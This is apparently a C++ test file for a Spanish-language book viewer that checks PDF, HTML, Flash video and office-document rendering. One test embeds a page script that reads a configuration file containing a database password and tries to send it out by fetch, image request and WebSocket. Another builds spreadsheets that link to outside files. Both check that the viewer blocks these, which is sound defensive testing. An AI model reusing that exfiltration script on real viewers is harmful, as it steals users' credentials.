// Documents and web pages of a real test book, read through the internal URL protocol by the
// viewers and rendered: a PDF element and an HTML page whose picture is an attached file.
#include "controls/widgets/CtrlButton.h"
#include "media/controls/CtrlDBFlash.h"
#include "media/players/MovieWindow.h"
#include "media/players/VideoPlayer.h"
#include "media/protocol/ElementUrl.h"
#include "media/protocol/MimeTable.h"
#include "media/protocol/PlugProtocol.h"
#include "media/viewers/ActiveXViewers.h"
#include "media/viewers/FlashPlayer.h"
#include "platform/activex/AcroPdf.h"
#include "platform/activex/CppWebBrowser.h"
#include "platform/webengine/WebContent.h"
#include "platform/win32/WinUser.h"
#include "tests/fixtures/ElementBookTest.h"
#include "tests/fixtures/EventWait.h"
#include "tests/fixtures/LoopbackListener.h"
#include "tests/fixtures/MediaFixtures.h"
#include "tests/media/MediaTestSupport.h"
#include "windows/MainStyleList.h"
#include "windows/StyleList.h"
#include "windows/WndBasic.h"

#include "media/viewers/OfficeDocuments.h"
#include "objects/FileUtils.h"
#include "tests/fixtures/MessageBoxes.h"
#include "tests/fixtures/OfficeMachine.h"

#include <QBuffer>
#include <QProcess>
#include <QUrl>
#include <QEventLoop>
#include <QFile>
#include <QPainter>
#include <QPdfWriter>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QTimer>
#include <QDataStream>
#include <QRegularExpression>
#include <zlib.h>

namespace {

[[maybe_unused]] const bool kEngineFlagsSet = [] {
    qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--disable-gpu");
    return true;
}();

// One A4 page with a black bar of text across its top third and nothing below.
QByteArray TextPdf()
{
    QBuffer buffer;
    buffer.open(QIODevice::WriteOnly);
    QPdfWriter writer(&buffer);
    writer.setPageSize(QPageSize(QPageSize::A4));
    QPainter painter(&writer);
    QFont font(QStringLiteral("Liberation Sans"));
    font.setPixelSize(writer.height() / 10);
    painter.setFont(font);
    painter.drawText(QRect(0, 0, writer.width(), writer.height() / 3), Qt::AlignCenter, QStringLiteral("HOLA"));
    painter.end();
    return buffer.data();
}

QByteArray RedPng()
{
    QImage image(40, 30, QImage::Format_RGB32);
    image.fill(Qt::red);
    QBuffer buffer;
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return buffer.data();
}

template <class Done>
bool Wait(Done& done, int ms = 60000)
{
    QEventLoop loop;
    QTimer poll;
    QObject::connect(&poll, &QTimer::timeout, &loop, [&] {
        if (done())
            loop.quit();
    });
    poll.start(20);
    QTimer::singleShot(ms, &loop, &QEventLoop::quit);
    loop.exec();
    return done();
}

class ViewersDbTest : public kovtest::ElementBookTest {
protected:
    void SetUp() override
    {
        ElementBookTest::SetUp();
        AddRows(QStringLiteral(
            "INSERT INTO elemento (codigo, tipo_elem, ruta) VALUES (2, 6, 'web\\pagina.htm');\n"
            "INSERT INTO elemento (codigo, ruta) VALUES (3, 'estilo.css');\n"
            "INSERT INTO elemento (codigo, ruta) VALUES (4, 'foto.png');\n"
            "INSERT INTO elemento (codigo, tipo_elem, ruta) VALUES (5, 6, 'documento.pdf');\n"
            "INSERT INTO elemento (codigo, tipo_elem, ruta, nombre) VALUES (6, 3, 'vuelo.FLV', 'Vuelo');\n"
            "INSERT INTO elemento (codigo, tipo_elem, ruta) VALUES (20, 6, 'hoja.xlsx');\n"
            "INSERT INTO elemento (codigo, tipo_elem, ruta) VALUES (21, 6, 'rota.xlsx');\n"
            "INSERT INTO elemento (codigo, tipo_elem, ruta) VALUES (22, 6, 'lenta.pps');\n"
            "INSERT INTO archivo (codigo, elemento, archivo, nombre) VALUES (1, 2, 3, 'estilo.css');\n"
            "INSERT INTO archivo (codigo, elemento, archivo, nombre) VALUES (2, 2, 4, 'foto.png');\n"));
        SetContent(2, "<html><head><link rel='stylesheet' href='estilo.css'></head>"
                      "<body><img id='foto' src='foto.png'></body></html>");
        SetContent(3, "body { margin: 0; background: rgb(0, 0, 255); } img { display: block; width: 200px; "
                      "height: 150px; }");
        SetContent(4, RedPng());
        SetContent(5, TextPdf());
        SetContent(6, MediaFixtureBytes(media_fixtures::kFlv, dir.Path()));
        SetMimeAvailability([](const QString& extension, const QString& type) {
            return type == "text/html" || type == "application/pdf" || IsOfficeFile(extension);
        });
        LoadMimeTable();
        ASSERT_TRUE(RegisterPlugProtocol());
        host.SetBounds(0, 0, 400, 300);
        ASSERT_TRUE(host.GetHandle());
    }
    void TearDown() override
    {
        UnregisterPlugProtocol();
        SetMimeAvailability({});
        LoadMimeTable();
        ElementBookTest::TearDown();
    }

    // Shows the element in a new viewer as a page does and waits until it is shown or refused.
    TAcroPDF* ShowOffice(int code, const QString& path, std::optional<bool>& loaded, int waitMs)
    {
        auto* pdf = dynamic_cast<TAcroPDF*>(CreateFileViewer(host.GetHandle(), path));
        EXPECT_TRUE(pdf);
        if (!pdf)
            return nullptr;
        pdf->OnLoaded = [&loaded](bool ok) { loaded = ok; };
        OpenFileInViewer(pdf, BuildElementUrl(path, code, false));
        EXPECT_EQ(pdf->Notice(), OfficeConvertingText(path));
        auto done = [&] { return loaded.has_value(); };
        EXPECT_TRUE(Wait(done, waitMs));
        EXPECT_EQ(pdf->Notice(), QString());
        return pdf;
    }

    TWndBasic host;
};

// A spreadsheet the office suite writes itself from a few rows of text, with a profile of the
// test's own.
QByteArray SpreadsheetFromCsv(const QString& folder)
{
    QFile csv(folder + QStringLiteral("/hoja.csv"));
    if (!csv.open(QIODevice::WriteOnly))
        return {};
    csv.write("Lugar,Altura\nLadera,120\nCumbre,840\n");
    csv.close();
    QProcess office;
    office.start(
        QStringLiteral("soffice"),
        {QStringLiteral("-env:UserInstallation=") + QUrl::fromLocalFile(folder + QStringLiteral("/perfil")).toString(),
         QStringLiteral("--headless"), QStringLiteral("--norestore"), QStringLiteral("--convert-to"),
         QStringLiteral("xlsx"), QStringLiteral("--outdir"), folder, csv.fileName()});
    office.waitForFinished(240000);
    QFile xlsx(folder + QStringLiteral("/hoja.xlsx"));
    return xlsx.open(QIODevice::ReadOnly) ? xlsx.readAll() : QByteArray();
}

// A process that has ended (or only waits to be reaped) is no longer running.
bool ProcessRuns(qint64 pid)
{
    QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
    if (!stat.open(QIODevice::ReadOnly))
        return false;
    const QByteArray text = stat.readAll();
    const qsizetype close = text.lastIndexOf(')');
    return close < 0 || text.mid(close + 2, 1) != "Z";
}

TEST_F(ViewersDbTest, PdfElementRendersThroughTheProtocol)
{
    TOleControlEx* viewer = CreateFileViewer(host.GetHandle(), QStringLiteral("documento.pdf"));
    auto* pdf = dynamic_cast<TAcroPDF*>(viewer);
    ASSERT_TRUE(pdf);
    std::optional<bool> loaded;
    pdf->OnLoaded = [&](bool ok) { loaded = ok; };
    OpenFileInViewer(pdf, BuildElementUrl(QStringLiteral("documento.pdf"), 5, false));
    auto done = [&] { return loaded.has_value(); };
    ASSERT_TRUE(Wait(done));
    ASSERT_TRUE(*loaded);
    ASSERT_EQ(pdf->PageCount(), 1);
    const QImage page = pdf->RenderPage(0, 420);
    ASSERT_EQ(page.width(), 420);
    const auto dark = [&page](int top, int bottom) {
        int count = 0;
        for (int y = top; y < bottom; ++y)
            for (int x = 0; x < page.width(); ++x)
                count += qGray(page.pixel(x, y)) < 128;
        return count;
    };
    EXPECT_GT(dark(0, page.height() / 3), 200);
    EXPECT_EQ(dark(page.height() / 2, page.height()), 0);  // the empty part stays white
    EXPECT_EQ(page.pixelColor(5, page.height() - 5), QColor(Qt::white));
    DestroyWindow(pdf->Handle());
}

TEST_F(ViewersDbTest, AMissingPdfReportsNotLoaded)
{
    auto* pdf = dynamic_cast<TAcroPDF*>(CreateFileViewer(host.GetHandle(), QStringLiteral("x.pdf")));
    ASSERT_TRUE(pdf);
    std::optional<bool> loaded;
    pdf->OnLoaded = [&](bool ok) { loaded = ok; };
    pdf->SetSrc(BuildElementUrl(QStringLiteral("otro.pdf"), 99, false));
    auto done = [&] { return loaded.has_value(); };
    ASSERT_TRUE(Wait(done));
    EXPECT_FALSE(*loaded);
    EXPECT_EQ(pdf->PageCount(), 0);
    DestroyWindow(pdf->Handle());
}

// An Office document of the book shows as the PDF pages the office suite makes of it; shown
// again, it comes from the cache: with the converter gone it still shows.
TEST_F(ViewersDbTest, AnOfficeDocumentShowsAsPdfPagesConvertedOnce)
{
    if (!kovtest::OfficeSuiteConverts()) {
        SetContent(20, QByteArray("PK\x03\x04", 4) + " una hoja");
        kovtest::ScriptedMessageBox boxes;
        std::optional<bool> loaded;
        TAcroPDF* pdf = ShowOffice(20, QStringLiteral("hoja.xlsx"), loaded, 600000);
        ASSERT_TRUE(pdf && loaded);
        EXPECT_FALSE(*loaded);
        ASSERT_EQ(boxes.Boxes().size(), 1u);
        EXPECT_EQ(boxes.Boxes()[0].text, kovtest::NoOwnTmpRefusal(QStringLiteral("hoja.xlsx")));
        DestroyWindow(pdf->Handle());
        GTEST_SKIP() << kovtest::kNoOfficeConversion;
    }
    const QByteArray spreadsheet = SpreadsheetFromCsv(dir.Path());
    ASSERT_FALSE(spreadsheet.isEmpty());
    SetContent(20, spreadsheet);
    std::optional<bool> loaded;
    TAcroPDF* pdf = ShowOffice(20, QStringLiteral("hoja.xlsx"), loaded, 600000);
    ASSERT_TRUE(pdf && loaded && *loaded);
    ASSERT_GE(pdf->PageCount(), 1);
    const QImage page = pdf->RenderPage(0, 600);
    int dark = 0;
    for (int y = 0; y < page.height() / 4; ++y)
        for (int x = 0; x < page.width(); ++x)
            dark += qGray(page.pixel(x, y)) < 128;
    EXPECT_GT(dark, 50);  // the cells' text
    DestroyWindow(pdf->Handle());
    // The suite ran with the reader's own profile, which it kept with macros switched off.
    const QString office = PrivateTempFolder() + QStringLiteral("/Office");
    const QStringList profiles = QDir(office).entryList({QStringLiteral("profile*")}, QDir::Dirs);
    ASSERT_EQ(profiles.size(), 1);
    QFile settings(office + u'/' + profiles[0] + QStringLiteral("/user/registrymodifications.xcu"));
    ASSERT_TRUE(settings.open(QIODevice::ReadOnly));
    const QString kept = QString::fromUtf8(settings.readAll()).simplified();
    EXPECT_TRUE(kept.contains(u"<prop oor:name=\"DisableMacrosExecution\" oor:op=\"fuse\"><value>true</value>"));

    const TOfficeConverter installed = OfficeConverter();
    SetOfficeConverter({QStringLiteral("/nonexistent/soffice"), installed.TimeLimitMs});
    kovtest::ScriptedMessageBox boxes;
    std::optional<bool> again;
    pdf = ShowOffice(20, QStringLiteral("hoja.xlsx"), again, 60000);
    SetOfficeConverter(installed);
    ASSERT_TRUE(pdf && again);
    EXPECT_TRUE(*again);
    EXPECT_GE(pdf->PageCount(), 1);
    EXPECT_TRUE(boxes.Boxes().empty());
    DestroyWindow(pdf->Handle());
}

// A document the suite cannot read, a converter that is not there, one that takes longer than its
// limit, and a system that cannot give the suite a /tmp of its own (outside it, the suite would
// name its pipe where another user can make it first): the viewer stays empty and the reader is
// told why.
TEST_F(ViewersDbTest, AnOfficeDocumentThatCannotBeConvertedShowsTheError)
{
    SetContent(21, QByteArray("PK\x03\x04", 4) + " una hoja rota");
    SetContent(22, "una presentacion que no llega a convertirse");
    // Stands in for the suite: a child that would run for a minute, whose number it writes down.
    // It lies outside /tmp, which the suite's own /tmp hides. The suite may run in a process-id
    // namespace of its own, where $! counts from 1: the child reads its number as the machine
    // numbers it from /proc, which stays the machine's.
    QTemporaryDir outside(QStringLiteral("/var/tmp/kov-XXXXXX"));
    ASSERT_TRUE(outside.isValid());
    const QString pidFile = outside.filePath(QStringLiteral("lento.pid"));
    const QString slow = outside.filePath(QStringLiteral("lento.sh"));
    {
        QFile script(slow);
        ASSERT_TRUE(script.open(QIODevice::WriteOnly));
        script.write(QStringLiteral("#!/bin/sh\nsh -c 'read -r pid rest < /proc/self/stat; echo \"$pid\" > \"$0\"; "
                                    "exec sleep 60' '%1' &\nwait\n")
                         .arg(pidFile)
                         .toUtf8());
        script.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    }
    const TOfficeConverter installed = OfficeConverter();
    // Where the system gives the suite no /tmp of its own, every document that would reach the
    // converter is refused before it starts.
    const bool converts = kovtest::OfficeSuiteConverts();
    const struct {
        int code;
        const char* path;
        TOfficeConverter converter;
        QString message;
    } cases[] = {
        {21, "rota.xlsx", installed, QStringLiteral("No se pudo convertir el documento \"rota.xlsx\" para mostrarlo.")},
        {21,
         "rota.xlsx",
         {QStringLiteral("/nonexistent/soffice"), 5000},
         QStringLiteral("No se encuentra el programa que convierte los documentos de oficina (/nonexistent/soffice).")},
        {22,
         "lenta.pps",
         {slow, 2000},
         QStringLiteral("El documento \"lenta.pps\" tardaba más de 2 segundos en convertirse y se dejó de convertir.")},
        {99, "falta.xls", installed, QStringLiteral("No se puede leer el documento \"falta.xls\".")},
        {21,
         "rota.xlsx",
         {installed.Program, installed.TimeLimitMs, false},
         kovtest::NoOwnTmpRefusal(QStringLiteral("rota.xlsx"))},
    };
    for (const auto& c : cases) {
        const bool reachesTheConverter = c.code != 99;
        const QString message =
            converts || !reachesTheConverter ? c.message : kovtest::NoOwnTmpRefusal(QString::fromLatin1(c.path));
        SetOfficeConverter(c.converter);
        kovtest::ScriptedMessageBox boxes;
        std::optional<bool> loaded;
        TAcroPDF* pdf = ShowOffice(c.code, QString::fromLatin1(c.path), loaded, 600000);
        SetOfficeConverter(installed);
        ASSERT_TRUE(pdf && loaded) << c.path;
        EXPECT_FALSE(*loaded) << c.path;
        EXPECT_EQ(pdf->PageCount(), 0);
        ASSERT_EQ(boxes.Boxes().size(), 1u) << c.path;
        EXPECT_EQ(boxes.Boxes()[0].text, message);
        EXPECT_EQ(boxes.Boxes()[0].caption, QStringLiteral("Error"));
        DestroyWindow(pdf->Handle());
    }
    if (!converts)
        GTEST_SKIP() << kovtest::kNoOfficeConversion;
    // The stopped conversion took its whole process group with it.
    QFile pid(pidFile);
    ASSERT_TRUE(pid.open(QIODevice::ReadOnly));
    EXPECT_FALSE(ProcessRuns(pid.readAll().trimmed().toLongLong()));
}

TEST_F(ViewersDbTest, HtmlPageShowsThePictureFromItsAttachedFile)
{
    auto* browser = dynamic_cast<TCppWebBrowser*>(CreateFileViewer(host.GetHandle(), QStringLiteral("pagina.htm")));
    ASSERT_TRUE(browser);
    browser->SetBounds(0, 0, 400, 300);
    ShowWindow(host.GetHandle(), SW_SHOW);
    ShowWindow(browser->Handle(), SW_SHOW);
    const QString url = BuildElementUrl(QStringLiteral("web\\pagina.htm"), 2, false);
    std::optional<bool> complete;
    browser->OnDocumentComplete = [&](bool ok) {
        if (browser->LocationUrl() != QLatin1String("about:blank"))
            complete = ok;
    };
    OpenFileInViewer(browser, url);
    auto done = [&] { return complete.has_value(); };
    ASSERT_TRUE(Wait(done));
    ASSERT_TRUE(*complete);
    // The picture and the style sheet both came from the book.
    EXPECT_EQ(browser->EvaluateScript(QStringLiteral("String(document.getElementById('foto').naturalWidth)")),
              QStringLiteral("40"));
    EXPECT_EQ(browser->EvaluateScript(QStringLiteral("getComputedStyle(document.body).backgroundColor")),
              QStringLiteral("rgb(0, 0, 255)"));
    // Rendered: red where the picture is, blue beside it.
    QImage shot;
    auto painted = [&] {
        shot = browser->Snapshot();
        return !shot.isNull() && shot.width() >= 300 && shot.pixelColor(100, 75) == QColor(Qt::red);
    };
    ASSERT_TRUE(Wait(painted, 20000)) << "no rendered picture";
    EXPECT_EQ(shot.pixelColor(300, 75), QColor(Qt::blue));
    DestroyWindow(browser->Handle());
}

TEST_F(ViewersDbTest, AFlashElementPlaysItsFlvThroughTheVideoPlayerMovie)
{
    kovtest::DrivenClockScope clock(false);
    // The bars of the movies come from the style: the plain one has every button.
    CurrentStyle = new TStyleList;
    const auto style = qScopeGuard([] {
        delete CurrentStyle;
        CurrentStyle = nullptr;
    });
    TCtrlDBFlash flash;
    flash.ElementCode = 6;
    flash.ElementName = QStringLiteral("Vuelo");
    flash.ElementPath = QStringLiteral("vuelo.FLV");
    flash.SetFlags(2);
    ASSERT_TRUE(flash.Attach(&host, host.GetHandle()));
    ASSERT_TRUE(flash.Player());
    EXPECT_TRUE(IsVideoPlayerMovie(flash.Player()->Movie()));
    auto playing = [&] {
        TVideoPlayer* video = flash.Player()->Video();
        return video && video->VideoWidth == kFixtureWidth;
    };
    ASSERT_TRUE(Wait(playing, 30000));
    EXPECT_TRUE(flash.Ready);
    EXPECT_EQ(flash.Player()->Video()->VideoHeight, kFixtureHeight);
    EXPECT_TRUE(flash.Player()->Video()->ErrorText.isEmpty());
    // The clip comes with the movies' bars: it can be paused, played again and sought, without
    // window buttons of its own.
    TMovieWindow* window = flash.Player()->VideoWindow();
    ASSERT_NE(window, nullptr);
    for (const int command : {kMovPlay, kMovStop}) {
        const TCtrlButton* button = window->Button(command);
        EXPECT_TRUE(button && button->Visible) << command;
    }
    EXPECT_NE(window->BarPosition(), nullptr);
    for (const int command : {kMovClose, kMovMaximize, kMovOpen, kMovArrange}) {
        const TCtrlButton* button = window->Button(command);
        EXPECT_FALSE(button && button->Visible) << command;
    }
    window->Pause();
    EXPECT_EQ(flash.Player()->Video()->State, kVideoPaused);
    window->Play();
    EXPECT_EQ(flash.Player()->Video()->State, kVideoPlaying);
    flash.Detach();
}

// A book's page shares the protocol's origin with everything the protocol serves: it tries to
// read the reader's configuration (with the database password) and to send what it read to a
// server on this machine by a fetch, a picture and a web socket. It gets neither: the
// configuration is not served, and no request reaches the listener.
TEST_F(ViewersDbTest, ABooksPageCannotReadTheConfigurationNorReachAnyServer)
{
    QFile config(dir.File("Libro.cfg"));
    ASSERT_TRUE(config.open(QIODevice::WriteOnly));
    config.write("[Database]\nDatabase.Password=secreto\n");
    config.close();
    kovtest::TLoopbackListener listener;
    ASSERT_TRUE(listener.Listening());
    const QString server = QStringLiteral("127.0.0.1:%1").arg(listener.Port());
    AddRows(QStringLiteral("INSERT INTO elemento (codigo, tipo_elem, ruta) VALUES (7, 6, 'fuga.htm');\n"));
    SetContent(7,
               QStringLiteral(
                   "<html><body><script>"
                   "const server = '%1';"
                   "const tried = (promise) => promise.then(() => 0, () => 0);"
                   "const read = new Promise(done => { const x = new XMLHttpRequest();"
                   "  x.onload = () => done(x.responseText); x.onerror = () => done('nada');"
                   "  x.open('GET', '../../file/0/Libro.cfg'); x.send(); });"
                   "read.then(text => {"
                   "  const leaked = String(text);"
                   "  const picture = new Promise(done => { const i = new Image(); i.onload = i.onerror = done;"
                   "    i.src = 'http://' + server + '/p?' + encodeURIComponent(leaked); });"
                   "  const socket = new Promise(done => { try { const w = new WebSocket('ws://' + server + '/w');"
                   "    w.onerror = w.onclose = done; } catch (e) { done(); } });"
                   "  const sent = fetch('http://' + server + '/f', {method: 'POST', mode: 'no-cors', body: leaked});"
                   "  Promise.all([tried(sent), picture, socket]).then(() => { document.title = 'hecho:' + leaked; });"
                   "});"
                   "</script></body></html>")
                   .arg(server)
                   .toUtf8());

    auto* browser = dynamic_cast<TCppWebBrowser*>(CreateFileViewer(host.GetHandle(), QStringLiteral("fuga.htm")));
    ASSERT_TRUE(browser);
    OpenFileInViewer(browser, BuildElementUrl(QStringLiteral("fuga.htm"), 7, false));
    QString title;
    auto finished = [&] {
        title = browser->EvaluateScript(QStringLiteral("document.title"), 1000);
        return title.startsWith(QLatin1String("hecho:"));
    };
    ASSERT_TRUE(Wait(finished)) << title.toStdString();
    EXPECT_FALSE(title.contains(QLatin1String("secreto"))) << title.toStdString();
    // Whatever reached the listener has been handed to it by now: the page waited for every
    // attempt to end, and the listener hears of a connection before the page's attempt ends.
    QCoreApplication::processEvents();
    EXPECT_EQ(listener.Connections(), 0);
    DestroyWindow(browser->Handle());
}

// A zip of stored entries, as an OOXML package is made.
QByteArray StoredZip(const std::vector<std::pair<QByteArray, QByteArray>>& entries)
{
    QByteArray zip, directory;
    QDataStream out(&zip, QIODevice::WriteOnly), index(&directory, QIODevice::WriteOnly);
    out.setByteOrder(QDataStream::LittleEndian);
    index.setByteOrder(QDataStream::LittleEndian);
    for (const auto& [name, data] : entries) {
        const quint32 offset = quint32(zip.size());
        const quint32 crc = quint32(crc32(0, reinterpret_cast<const Bytef*>(data.constData()), uInt(data.size())));
        // version 2.0, no flags, stored, 1980-01-01 00:00
        out << quint32(0x04034b50) << quint16(20) << quint16(0) << quint16(0) << quint16(0) << quint16(0x21) << crc
            << quint32(data.size()) << quint32(data.size()) << quint16(name.size()) << quint16(0);
        out.writeRawData(name.constData(), int(name.size()));
        out.writeRawData(data.constData(), int(data.size()));
        index << quint32(0x02014b50) << quint16(20) << quint16(20) << quint16(0) << quint16(0) << quint16(0)
              << quint16(0x21) << crc << quint32(data.size()) << quint32(data.size()) << quint16(name.size())
              << quint16(0) << quint16(0) << quint16(0) << quint16(0) << quint32(0) << offset;
        index.writeRawData(name.constData(), int(name.size()));
    }
    const quint32 start = quint32(zip.size());
    out.writeRawData(directory.constData(), int(directory.size()));
    out << quint32(0x06054b50) << quint16(0) << quint16(0) << quint16(entries.size()) << quint16(entries.size())
        << quint32(directory.size()) << start << quint16(0);
    return zip;
}

// A spreadsheet in flat ODF with the tables given.
QByteArray FlatSpreadsheet(const QString& tables)
{
    return QStringLiteral(
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<office:document "
               "xmlns:office=\"urn:oasis:names:tc:opendocument:xmlns:office:1.0\" "
               "xmlns:table=\"urn:oasis:names:tc:opendocument:xmlns:table:1.0\" "
               "xmlns:text=\"urn:oasis:names:tc:opendocument:xmlns:text:1.0\" "
               "xmlns:draw=\"urn:oasis:names:tc:opendocument:xmlns:drawing:1.0\" "
               "xmlns:svg=\"urn:oasis:names:tc:opendocument:xmlns:svg-compatible:1.0\" "
               "xmlns:xlink=\"http://www.w3.org/1999/xlink\" xmlns:of=\"urn:oasis:names:tc:opendocument:xmlns:of:1.2\" "
               "office:version=\"1.2\" office:mimetype=\"application/vnd.oasis.opendocument.spreadsheet\">"
               "<office:body><office:spreadsheet>%1</office:spreadsheet></office:body></office:document>\n")
        .arg(tables)
        .toUtf8();
}

QString TextRow(const QString& text)
{
    return QStringLiteral("<table:table-row><table:table-cell office:value-type=\"string\"><text:p>%1</text:p>"
                          "</table:table-cell></table:table-row>")
        .arg(text);
}

// A sheet whose picture is linked from the address, not embedded.
QByteArray LinkedPictureOdf(const QString& address)
{
    return FlatSpreadsheet(
        QStringLiteral("<table:table table:name=\"Hoja1\"><table:shapes><draw:frame svg:width=\"2cm\" "
                       "svg:height=\"2cm\" svg:x=\"1cm\" svg:y=\"1cm\"><draw:image xlink:href=\"%1\" "
                       "xlink:type=\"simple\" xlink:show=\"embed\" xlink:actuate=\"onLoad\"/></draw:frame>"
                       "</table:shapes>%2</table:table>")
            .arg(address, TextRow(QStringLiteral("Hola"))));
}

// The same in OOXML: the drawing's picture is an external relationship.
QByteArray LinkedPictureOoxml(const QString& address)
{
    const QByteArray relationships = "<?xml version=\"1.0\" encoding=\"UTF-8\"?><Relationships "
                                     "xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">";
    const QByteArray type = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/";
    const QByteArray r = "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"";
    const QByteArray main = "xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"";
    const QByteArray office = "application/vnd.openxmlformats-officedocument.";
    return StoredZip({
        {"[Content_Types].xml",
         "<?xml version=\"1.0\" encoding=\"UTF-8\"?><Types "
         "xmlns=\"http://schemas.openxmlformats.org/package/2006/content-types\"><Default Extension=\"rels\" "
         "ContentType=\"application/vnd.openxmlformats-package.relationships+xml\"/><Default Extension=\"xml\" "
         "ContentType=\"application/xml\"/><Override PartName=\"/xl/workbook.xml\" ContentType=\"" +
             office +
             "spreadsheetml.sheet.main+xml\"/><Override PartName=\"/xl/worksheets/sheet1.xml\" ContentType=\"" +
             office + "spreadsheetml.worksheet+xml\"/><Override PartName=\"/xl/drawings/drawing1.xml\" ContentType=\"" +
             office + "drawing+xml\"/></Types>"},
        {"_rels/.rels", relationships + "<Relationship Id=\"rId1\" Type=\"" + type +
                            "officeDocument\" Target=\"xl/workbook.xml\"/></Relationships>"},
        {"xl/workbook.xml", "<?xml version=\"1.0\" encoding=\"UTF-8\"?><workbook " + main + " " + r +
                                "><sheets><sheet name=\"Hoja1\" sheetId=\"1\" r:id=\"rId1\"/></sheets></workbook>"},
        {"xl/_rels/workbook.xml.rels", relationships + "<Relationship Id=\"rId1\" Type=\"" + type +
                                           "worksheet\" Target=\"worksheets/sheet1.xml\"/></Relationships>"},
        {"xl/worksheets/sheet1.xml", "<?xml version=\"1.0\" encoding=\"UTF-8\"?><worksheet " + main + " " + r +
                                         "><sheetData><row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Hola</t></is>"
                                         "</c></row></sheetData><drawing r:id=\"rId1\"/></worksheet>"},
        {"xl/worksheets/_rels/sheet1.xml.rels", relationships + "<Relationship Id=\"rId1\" Type=\"" + type +
                                                    "drawing\" Target=\"../drawings/drawing1.xml\"/></Relationships>"},
        {"xl/drawings/drawing1.xml",
         "<?xml version=\"1.0\" encoding=\"UTF-8\"?><xdr:wsDr "
         "xmlns:xdr=\"http://schemas.openxmlformats.org/drawingml/2006/spreadsheetDrawing\" "
         "xmlns:a=\"http://schemas.openxmlformats.org/drawingml/2006/main\" " +
             r +
             "><xdr:oneCellAnchor><xdr:from><xdr:col>1</xdr:col><xdr:colOff>0</xdr:colOff><xdr:row>1</xdr:row>"
             "<xdr:rowOff>0</xdr:rowOff></xdr:from><xdr:ext cx=\"720000\" cy=\"720000\"/><xdr:pic><xdr:nvPicPr>"
             "<xdr:cNvPr id=\"2\" name=\"Imagen\"/><xdr:cNvPicPr/></xdr:nvPicPr><xdr:blipFill><a:blip "
             "r:link=\"rId1\"/><a:stretch><a:fillRect/></a:stretch></xdr:blipFill><xdr:spPr><a:prstGeom "
             "prst=\"rect\"><a:avLst/></a:prstGeom></xdr:spPr></xdr:pic><xdr:clientData/></xdr:oneCellAnchor>"
             "</xdr:wsDr>"},
        {"xl/drawings/_rels/drawing1.xml.rels", relationships + "<Relationship Id=\"rId1\" Type=\"" + type +
                                                    "image\" Target=\"" + address.toUtf8() +
                                                    "\" TargetMode=\"External\"/></Relationships>"},
    });
}

// Whatever an office document links to is neither fetched nor read: a picture linked from a
// server (in flat ODF and in OOXML) or from a file of this machine, a formula on a workbook on a
// server, a sheet linked from one. No connection reaches the listener, the file's picture is not
// in the PDF, and every document still converts.
TEST(OfficeLinks, AConvertedDocumentFetchesAndReadsNothingItLinksTo)
{
    kovtest::TLoopbackListener listener;
    ASSERT_TRUE(listener.Listening());
    const QString server = QStringLiteral("http://127.0.0.1:%1/").arg(listener.Port());
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString picture = dir.filePath(QStringLiteral("rojo.png"));
    ASSERT_TRUE(QImage::fromData(RedPng()).save(picture));
    const struct {
        const char* name;
        QByteArray content;
    } cases[] = {
        {"servidor.xls", LinkedPictureOdf(server + "img.png")},
        {"servidor.xlsx", LinkedPictureOoxml(server + "img.png")},
        {"archivo.xls", LinkedPictureOdf(QUrl::fromLocalFile(picture).toString())},
        {"formula.xls",
         FlatSpreadsheet(QStringLiteral("<table:table table:name=\"Hoja1\"><table:table-row><table:table-cell "
                                        "table:formula=\"of:=['%1libro.ods'#$Hoja1.A1]\" office:value-type=\"float\" "
                                        "office:value=\"7\"><text:p>7</text:p></table:table-cell></table:table-row>"
                                        "</table:table>")
                             .arg(server))},
        {"enlazada.xls",
         FlatSpreadsheet(QStringLiteral("<table:table table:name=\"Hoja1\">%1</table:table><table:table "
                                        "table:name=\"Enlazada\"><table:table-source xlink:type=\"simple\" "
                                        "xlink:href=\"%2hoja.ods\" table:mode=\"copy-all\" "
                                        "table:table-name=\"Hoja1\"/>%3</table:table>")
                             .arg(TextRow(QStringLiteral("Hola")), server, TextRow(QStringLiteral("antes"))))},
    };
    const bool converts = kovtest::OfficeSuiteConverts();
    for (const auto& c : cases) {
        const QString name = QString::fromLatin1(c.name);
        std::optional<QString> pdf;
        QString error;
        ConvertOfficeDocument(c.content, name.section(u'.', -1), name, [&](const QString& file, const QString& failed) {
            pdf = file;
            error = failed;
        });
        ASSERT_TRUE(kovtest::WaitFor([&] { return pdf.has_value(); }, 240000)) << c.name;
        if (!converts) {
            EXPECT_EQ(error, kovtest::NoOwnTmpRefusal(name));
            continue;
        }
        EXPECT_EQ(error, QString()) << c.name;
        QFile written(*pdf);
        ASSERT_TRUE(written.open(QIODevice::ReadOnly)) << c.name;
        const QByteArray bytes = written.readAll();
        EXPECT_TRUE(bytes.startsWith("%PDF-")) << c.name;
        EXPECT_FALSE(QString::fromLatin1(bytes).contains(QRegularExpression(QStringLiteral("/Subtype\\s*/Image"))))
            << c.name;
    }
    // A connection the suite made is with the listener before its conversion ended.
    QCoreApplication::processEvents();
    EXPECT_EQ(listener.Connections(), 0);
    if (!converts)
        GTEST_SKIP() << kovtest::kNoOfficeConversion;
}

}  // namespace
